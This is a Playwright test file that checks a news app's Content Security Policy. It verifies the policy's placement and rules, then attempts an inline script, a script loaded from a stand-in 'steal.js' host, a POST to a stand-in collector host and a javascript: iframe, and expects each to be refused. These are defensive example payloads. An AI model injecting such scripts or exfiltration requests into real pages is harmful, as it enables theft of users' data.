import { expect, seedReturningReader, test } from './fixtures';
import { NewsTab } from './pages/news';

test.describe('the page’s Content Security Policy', () => {
  test('stands in the page before its styles and scripts, and refuses what the app does not use', async ({
    page,
    policyViolations,
  }) => {
    await seedReturningReader(page);
    await new NewsTab(page).waitLoaded();
    const head = await page.evaluate(() =>
      Array.from(document.head.children, (element) =>
        element.matches('meta[http-equiv="Content-Security-Policy"]')
          ? 'policy'
          : element.localName,
      ),
    );
    expect(head.indexOf('policy')).toBeGreaterThan(head.indexOf('base'));
    for (const kind of ['style', 'script']) {
      if (head.includes(kind)) expect(head.indexOf('policy')).toBeLessThan(head.indexOf(kind));
    }
    expect(policyViolations).toEqual([]);
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    for (const rule of ["object-src 'none'", "base-uri 'none'", "form-action 'none'"]) {
      expect(policy).toContain(rule);
    }

    // What a script slipped past the sanitisers would try: each is refused and reported.
    const refused = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(event.effectiveDirective),
      );
      const script = document.createElement('script');
      script.textContent = 'window.ranInline = true';
      document.body.appendChild(script);
      const away = document.createElement('script');
      away.src = 'https://scripts.example/steal.js';
      document.body.appendChild(away);
      await fetch('https://collector.example/', { method: 'POST', body: 'x' }).catch(() => 0);
      const frame = document.createElement('iframe');
      frame.src = 'javascript:parent.ranFrame = true';
      document.body.appendChild(frame);
      await new Promise((done) => setTimeout(done, 0));
      return {
        seen: [...new Set(seen)].sort(),
        ran: 'ranInline' in window || 'ranFrame' in window,
      };
    });
    expect(refused.ran).toBe(false);
    expect(refused.seen).toEqual(['connect-src', 'script-src-elem']);
    // The journey's own watch heard them too; they were this test's doing.
    await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(3);
    policyViolations.splice(0);
  });
});
